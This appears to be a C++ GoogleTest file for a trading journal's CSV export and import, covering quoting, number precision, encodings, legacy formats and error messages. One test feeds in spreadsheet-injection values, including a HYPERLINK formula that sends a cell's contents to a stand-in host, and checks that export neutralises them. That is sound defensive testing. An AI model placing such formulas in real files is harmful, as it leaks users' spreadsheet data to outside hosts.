#include "base/app_error.h"
#include "base/numbers.h"
#include "formats/csv.h"
#include "formats/file_encoding.h"
#include "journal/journal_csv.h"
#include "journal_test_entries.h"
#include "support/error_of.h"
#include "support/temp_folder.h"

#include <bit>
#include <cmath>
#include <filesystem>
#include <fstream>
#include <gtest/gtest.h>
#include <limits>
#include <random>
#include <sys/stat.h>
#include <unistd.h>

namespace pelorix {
namespace {

using testing::plannedTrade;

std::vector<JournalEntry> twoEntries() {
    JournalEntry open = plannedTrade("2026-03-03 10:00:00", MarketTab::Forex, PositionSide::Short);
    open.instrument = "EUR/USD";
    open.optimalSize = 0.37;
    JournalEntry closed = plannedTrade("2026-03-02 10:00:00");
    closed.verdict = "Риск; \"высокий\"\r\nно допустимый";
    closed.exitPrice = 92.5;
    closed.exitDate = "2026-03-10";
    closed.note = " гэп ";
    closed.targets = {{105, 50}, {110.5L, 50}};
    closed.resultMoney = -75;
    closed.resultR = -1.5;
    closed.state = EntryState::Closed;
    closed.brokenLimits = "Убыток дня 2 % капитала — лимит 2 % достигнут";
    open.state = EntryState::Open;
    open.margin = 1500;
    return {open, closed};
}

TEST(Csv, RowsQuoteOnlyWhatNeedsIt) {
    EXPECT_EQ(csvRow({"EUR/USD", "1,5", "a\"b", "x;y", " z", "", "две\nстроки"}),
              "EUR/USD;\"1,5\";\"a\"\"b\";\"x;y\";\" z\";;\"две\nстроки\"\r\n");
}

// Whatever double the journal holds, its cell reads back as that double through the program's
// own parser, and is the figure the window shows (15 digits) whenever that one reads back.
TEST(Csv, ANumberCellReadsBackAndIsTheShownFigureWhenThatDoes) {
    const auto readsBack = [](const std::string& text, double value) {
        try {
            return parseDouble(text, ',') == value;
        } catch (const AppError&) {
            return false; // beyond the double's range
        }
    };
    std::vector<double> values{0.1 + 0.2,
                               1.0 / 3.0,
                               -0.0,
                               100,
                               5e-324,
                               std::numeric_limits<double>::max(),
                               std::numeric_limits<double>::min(),
                               -9007199254740993.0};
    std::mt19937_64 bits(20260313);
    while (values.size() < 20000) {
        const double value = std::bit_cast<double>(bits());
        if (std::isfinite(value)) values.push_back(value);
    }
    for (const double value : values) {
        const std::string cell = exactNumberCell(value, ',');
        EXPECT_TRUE(readsBack(cell, value)) << cell;
        const std::string shown = formatNumber(value, ',');
        if (readsBack(shown, value)) {
            EXPECT_EQ(cell, shown);
        }
    }
}

TEST(JournalCsv, ExportThenImportGivesTheSameBytes) {
    const std::string first = journalCsv(twoEntries(), ',');
    EXPECT_TRUE(first.starts_with(kUtf8Bom));
    EXPECT_NE(first.find(";\"-1,5\";Закрыта;0;Убыток дня 2 % капитала — лимит 2 % достигнут;;\r\n"),
              std::string::npos)
        << first; // -1,5 R, quoted; the state, the limits it broke, no tags and no parts last
    const JournalImport back = readJournalCsv(first, ',');
    EXPECT_TRUE(back.refused.empty()) << refusalReport(back.refused);
    ASSERT_EQ(back.accepted.size(), 2u);
    EXPECT_EQ(back.accepted[1].verdict, "Риск; \"высокий\"\r\nно допустимый");
    EXPECT_EQ(journalCsv(back.accepted, ','), first);
}

TEST(JournalCsv, FormulasStayTextAndEveryStoredNumberComesBackExactly) {
    std::vector<JournalEntry> entries = twoEntries();
    entries[0].note = "=HYPERLINK(\"http://x/?c=\"&L2)";
    entries[0].instrument = "@SUM(A1)";
    entries[1].note = "-5 по плану; '=уже с апострофом";
    entries[1].verdict = "'=X";
    // Figures a calculation leaves with more digits than the window shows.
    entries[0].riskPercent = 0.1 + 0.2;
    entries[1].valuePerPrice = 1.0 / 3.0;
    const TradeResult result = resultAt(entries[1], *entries[1].exitPrice);
    entries[1].resultMoney = static_cast<double>(result.money);
    entries[1].resultR = static_cast<double>(*result.r);
    const std::string file = journalCsv(entries, ',');
    for (const char* cell : {";\"'=HYPERLINK(\"\"http://x/?c=\"\"&L2)\";", ";'@SUM(A1);",
                             ";\"'-5 по плану", ";''=X;", ";\"0,30000000000000004\";"})
        EXPECT_NE(file.find(cell), std::string::npos) << cell << " in\n" << file;

    const JournalImport back = readJournalCsv(file, ',');
    ASSERT_EQ(back.accepted.size(), 2u) << refusalReport(back.refused);
    EXPECT_EQ(back.accepted[0].note, entries[0].note);
    EXPECT_EQ(back.accepted[0].instrument, "@SUM(A1)");
    EXPECT_EQ(back.accepted[1].note, entries[1].note);
    EXPECT_EQ(back.accepted[1].verdict, "'=X");
    EXPECT_EQ(double(back.accepted[0].riskPercent), 0.1 + 0.2);
    EXPECT_EQ(double(back.accepted[1].valuePerPrice), 1.0 / 3.0);
}

TEST(JournalCsv, CommasPointsAndWindows1251AreReadToo) {
    // A file as a spreadsheet without a Russian locale saves it: commas, points, Windows-1251.
    std::vector<JournalEntry> entries = twoEntries();
    entries[1].verdict = "Риск \"высокий\"\r\nно допустимый"; // a semicolon would turn to a comma
    // The targets' semicolon turns to a comma too: "105 — 50 %, 110.5 — 50 %".
    std::string utf8 = journalCsv(entries, '.');
    utf8.erase(0, kUtf8Bom.size());
    for (char& c : utf8)
        if (c == ';') c = ',';
    // Every cell holding a comma was quoted already (the verdict, "Риск, %").
    const JournalImport back = readJournalCsv(encodeSettingsFile(utf8), ',');
    ASSERT_EQ(back.accepted.size(), 2u) << refusalReport(back.refused);
    EXPECT_DOUBLE_EQ(double(*back.accepted[0].optimalSize), 0.37);
    EXPECT_EQ(back.accepted[1].verdict, entries[1].verdict);
    EXPECT_EQ(journalCsv(back.accepted, ','), journalCsv(entries, ','));
}

TEST(JournalCsv, DamagedInputIsRefusedWithItsReason) {
    const std::string good = journalCsv(twoEntries(), ',');
    const std::string header = good.substr(0, good.find("\r\n") + 2);
    const std::string row =
        good.substr(header.size(), good.find("\r\n", header.size()) + 2 - header.size());

    // Whole files: truncated inside a quoted cell, an unknown encoding, no journal header.
    EXPECT_EQ(testing::errorOf([&] { readJournalCsv(good.substr(0, good.find("высокий")), ','); }),
              "Файл обрывается внутри ячейки в кавычках, начатой в строке 3: он, видимо, "
              "записан не до конца");
    EXPECT_EQ(testing::errorOf([&] { readJournalCsv(std::string("\xFF\xFE\x44\x00", 4), ','); }),
              "Кодировка файла не распознана: сохраните его в UTF-8 или Windows-1251");
    EXPECT_NE(testing::errorOf([&] { readJournalCsv("a;b\r\n1;2\r\n", ','); }), "(no error)");

    // Lines: a wrong column count, text in a number column, 10 MB in a cell, a bad market.
    std::string textInNumber = row;
    textInNumber.replace(textInNumber.find(";100;"), 5, ";сто;");
    std::string huge = row;
    huge.replace(huge.find("EUR/USD"), 7, std::string(10 << 20, 'x'));
    std::string market = row;
    market.replace(market.find("Forex"), 5, "Крипто");
    // Targets: words where legs go, and legs that leave part of the position without an exit.
    std::string words = row;
    words.replace(words.find(";90;;"), 5, ";90;до 90 всё;");
    std::string part = row;
    part.replace(part.find(";90;;"), 5, ";90;\"95 — 60 %; 90 — 30 %\";");
    std::string negative = row;
    negative.replace(negative.find(";90;;"), 5, ";90;\"95 — 120 %; 90 — -20 %\";");
    const JournalImport result = readJournalCsv(
        header + "1;2;3\r\n" + textInNumber + huge + market + words + part + negative + row, ',');
    ASSERT_EQ(result.accepted.size(), 1u);
    EXPECT_EQ(refusalReport(result.refused),
              "Строка 2: столбцов 3 вместо 30\r"
              "Строка 3, «Вход»: не число\r"
              "Строка 4, «Инструмент»: слишком длинное значение\r"
              "Строка 5, «Рынок»: неизвестный рынок «Крипто»\r"
              "Строка 6, «Цели»: не цели вида «110 — 60 %; 125 — 40 %»\r"
              "Строка 7, «Цели»: доли целей в сумме не 100 %\r"
              "Строка 8, «Цели»: доля цели должна быть больше 0 и не больше 100 %\r");
}

// A file the program wrote before the journal kept its targets as numbers: the words and the
// targets' sentences read back as the same plans, and written out again they are the same bytes.
TEST(JournalCsv, AFileOfTheEarlierProgramStillImports) {
    const std::string file = readCsvFile(std::filesystem::path(PELORIX_SOURCE_DIR) /
                                         "tests/journal/fixtures/journal-v2.csv");
    const JournalImport read = readJournalCsv(file, ',');
    EXPECT_TRUE(read.refused.empty()) << refusalReport(read.refused);
    ASSERT_EQ(read.accepted.size(), 3u);
    const JournalEntry& futures = read.accepted[0];
    EXPECT_EQ(futures.market, MarketTab::Futures);
    EXPECT_EQ(futures.side, PositionSide::Long);
    ASSERT_EQ(futures.targets.size(), 2u);
    EXPECT_DOUBLE_EQ(double(futures.targets[0].price), 2550.25);
    EXPECT_DOUBLE_EQ(double(futures.targets[0].sharePercent), 33.33);
    EXPECT_DOUBLE_EQ(double(futures.targets[1].sharePercent), 66.67);
    EXPECT_EQ(read.accepted[1].instrument, "EUR/USD");
    EXPECT_TRUE(read.accepted[1].targets.empty());
    // Written out again, every cell is where it was; the columns the journal gained since come
    // after them: the trade with its outcome closed, the others still plans.
    std::string now = file;
    const auto replaceAll = [&now](const std::string& from, const std::string& to) {
        for (std::size_t at = now.find(from); at != std::string::npos;
             at = now.find(from, at + to.size()))
            now.replace(at, from.size(), to);
    };
    replaceAll("\"Результат, R\"\r\n",
               "\"Результат, R\";Состояние;ГО;Нарушенные лимиты;Теги;Выходы\r\n");
    replaceAll(";;;;;\r\n", ";;;;;;План;0;;;\r\n");
    replaceAll(";-75;\"-1,5\"\r\n", ";-75;\"-1,5\";Закрыта;0;;;\r\n");
    EXPECT_EQ(journalCsv(read.accepted, ','), now);
    EXPECT_EQ(read.accepted[2].state, EntryState::Closed);
}

// The price a Forex plan's money is counted at goes out only with a trade that has one: a file of
// other trades keeps its 30 columns, and either file comes back whole.
TEST(JournalCsv, ThePriceOfTheMoneyGoesOutOnlyWithATradeThatHasOne) {
    std::vector<JournalEntry> entries = twoEntries();
    const std::string without = journalCsv(entries, ',');
    EXPECT_EQ(without.find("Цена пересчёта"), std::string::npos);
    entries[0].instrument = "USD/CHF";
    entries[0].quotedAt = 1.1;
    const std::string with = journalCsv(entries, ',');
    EXPECT_NE(with.find(";Выходы;Цена пересчёта\r\n"), std::string::npos) << with;
    EXPECT_NE(with.find(";\"1,1\"\r\n"), std::string::npos) << with;
    const JournalImport read = readJournalCsv(with, ',');
    ASSERT_EQ(read.accepted.size(), 2u) << refusalReport(read.refused);
    EXPECT_EQ(read.accepted[0].quotedAt, 1.1);
    EXPECT_EQ(read.accepted[1].quotedAt, 0);
    EXPECT_EQ(journalCsv(read.accepted, ','), with);

    // Only a Forex trade counts its money at a price of its own.
    entries[1].quotedAt = 100;
    const JournalImport refused = readJournalCsv(journalCsv(entries, ','), ',');
    ASSERT_EQ(refused.refused.size(), 1u);
    EXPECT_EQ(refused.refused[0].field, "Цена пересчёта");
    EXPECT_EQ(refused.refused[0].reason, "цена пересчёта бывает только у сделки Forex");
}

// A file exported before the journal kept tags and parts: its 28 columns import, the trades with
// no tags and their one exit.
TEST(JournalCsv, AFileWithoutTagsAndPartsStillImports) {
    std::vector<JournalEntry> entries = twoEntries();
    std::string file = journalCsv(entries, ',');
    file.replace(file.find(";Теги;Выходы\r\n"), 24, "\r\n");
    for (auto at = file.find(";;\r\n"); at != std::string::npos; at = file.find(";;\r\n", at + 2))
        file.replace(at, 4, "\r\n");
    ASSERT_EQ(file.find("Теги"), std::string::npos) << file;
    const JournalImport read = readJournalCsv(file, ',');
    ASSERT_EQ(read.accepted.size(), 2u) << refusalReport(read.refused);
    EXPECT_EQ(read.accepted[1].exitPrice, entries[1].exitPrice);
    EXPECT_EQ(journalCsv(read.accepted, ','), journalCsv(entries, ','));

    // With them, the tags come back tidied as the journal keeps them.
    entries[0].tags = "пробой, тренд";
    std::string tagged = journalCsv(entries, ',');
    // A comma puts the cell in quotes, as the spreadsheet needs for a file parted by commas.
    tagged.replace(tagged.find("\"пробой, тренд\""), 26, "\" пробой;тренд ; \"");
    const JournalImport withTags = readJournalCsv(tagged, ',');
    ASSERT_EQ(withTags.accepted.size(), 2u) << refusalReport(withTags.refused);
    EXPECT_EQ(withTags.accepted[0].tags, "пробой, тренд");
}

// A line whose state and outcome disagree is no trade the journal could have kept.
TEST(JournalCsv, AStateMustAgreeWithTheOutcome) {
    std::vector<JournalEntry> entries = twoEntries();
    entries[0].state = EntryState::Closed;
    entries[1].state = EntryState::Open;
    const JournalImport read = readJournalCsv(journalCsv(entries, ','), ',');
    EXPECT_TRUE(read.accepted.empty());
    EXPECT_EQ(refusalReport(read.refused),
              "Строка 2, «Состояние»: состояние «Закрыта» без итога сделки\r"
              "Строка 3, «Состояние»: у сделки с итогом состояние не «Закрыта»\r");
}

TEST(CsvFiles, WhatCannotBeReadOrWrittenIsNamedAndNothingChanges) {
    testing::TempFolder folder;
    const auto quoted = [&](const char* name) { return "\"" + folder.file(name).string() + "\""; };
    std::filesystem::create_directory(folder.file("folder.csv"));
    std::ofstream(folder.file("huge.csv"), std::ios::binary).close();
    std::filesystem::resize_file(folder.file("huge.csv"), kMaxCsvFileBytes + 1);
    ASSERT_EQ(::mkfifo(folder.file("pipe.csv").c_str(), 0644), 0);
    for (const auto& [name, why] : {std::pair{"missing.csv", "такого файла нет"},
                                    std::pair{"folder.csv", "на месте файла — папка"},
                                    std::pair{"pipe.csv", "на месте файла — именованный канал"}}) {
        const std::filesystem::path file = folder.file(name);
        EXPECT_EQ(testing::errorOf([&] { readCsvFile(file); }),
                  "Не удалось прочитать файл " + quoted(name) + ": " + why + ".");
    }
    EXPECT_EQ(testing::errorOf([&] { readCsvFile(folder.file("huge.csv")); }),
              "Файл " + quoted("huge.csv") +
                  " больше 64 МБ: это не похоже на таблицу, он не загружен.");

    EXPECT_EQ(testing::errorOf([&] { writeCsvFile(folder.file("no/such.csv"), "x"); }),
              "Не удалось записать файл " + quoted("no/such.csv") +
                  ". Такого файла или папки нет. Файл не изменён.");
    writeCsvFile(folder.file("out.csv"), "a;b\r\n");
    EXPECT_EQ(readCsvFile(folder.file("out.csv")), "a;b\r\n");
}

TEST(CsvFiles, AnExportTakesAwayWhatAKilledExportLeftInTheFolder) {
    testing::TempFolder folder;
    // No process has a number this high; the parent of this test is alive.
    const std::string gone = ".Journal.CSV.999999999.0.tmp";
    const std::string running = ".journal.csv." + std::to_string(::getppid()) + ".0.tmp";
    const std::string setting = ".capital.txt.999999999.0.tmp";
    for (const std::string& name : {gone, running, setting, std::string("notes.tmp")})
        folder.writeBytes(name, "half");
    writeCsvFile(folder.file("other.csv"), "a\r\n");
    EXPECT_FALSE(std::filesystem::exists(folder.file(gone)));
    for (const std::string& name : {running, setting, std::string("notes.tmp")})
        EXPECT_TRUE(std::filesystem::exists(folder.file(name))) << name;
}

} // namespace
} // namespace pelorix
